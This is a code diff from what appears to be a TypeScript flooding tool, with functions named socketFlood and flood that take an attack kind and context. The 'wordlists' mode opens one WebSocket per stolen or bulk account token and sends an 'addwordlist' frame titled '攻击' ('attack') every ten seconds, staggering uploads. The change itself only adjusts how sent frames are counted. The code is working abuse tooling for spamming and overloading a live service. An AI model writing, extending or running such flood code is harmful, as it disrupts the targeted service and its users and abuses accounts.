@@ -66,7 +66,7 @@ function socketFlood(
   o: AttackContext,
   count: number,
   everyMs: number,
-  start: (ws: WebSocket, i: number) => void,
+  start: (ws: WebSocket, i: number, counted: () => void) => void,
   step: (ws: WebSocket, i: number) => void,
 ): Flood {
   let stopped = false;
@@ -79,7 +79,7 @@ function socketFlood(
     const ws = openSocket(
       o,
       (s) => {
-        start(s, i);
+        start(s, i, () => sent++);
         const t = setInterval(() => {
           if (s.readyState !== WebSocket.OPEN) return;
           step(s, i);
@@ -156,15 +156,19 @@ function flood(kind: AttackKind, o: AttackContext): Flood {
     }
     case 'wordlists': {
       const frame = JSON.stringify(['addwordlist', { title: '攻击', content: o.listLines }]);
-      const upload = (ws: WebSocket) => ws.readyState === WebSocket.OPEN && ws.send(frame);
+      const upload = (ws: WebSocket) => {
+        if (ws.readyState !== WebSocket.OPEN) return false;
+        ws.send(frame);
+        return true;
+      };
       return socketFlood(
         o,
         o.listTokens.length,
         10_000,
-        (ws, i) => {
+        (ws, i, counted) => {
           ws.send(launch(o.listTokens[i]));
           // the first list as soon as the account may, spread over a second
-          setTimeout(() => upload(ws), i * 100);
+          setTimeout(() => upload(ws) && counted(), i * 100);
         },
         upload,
       );
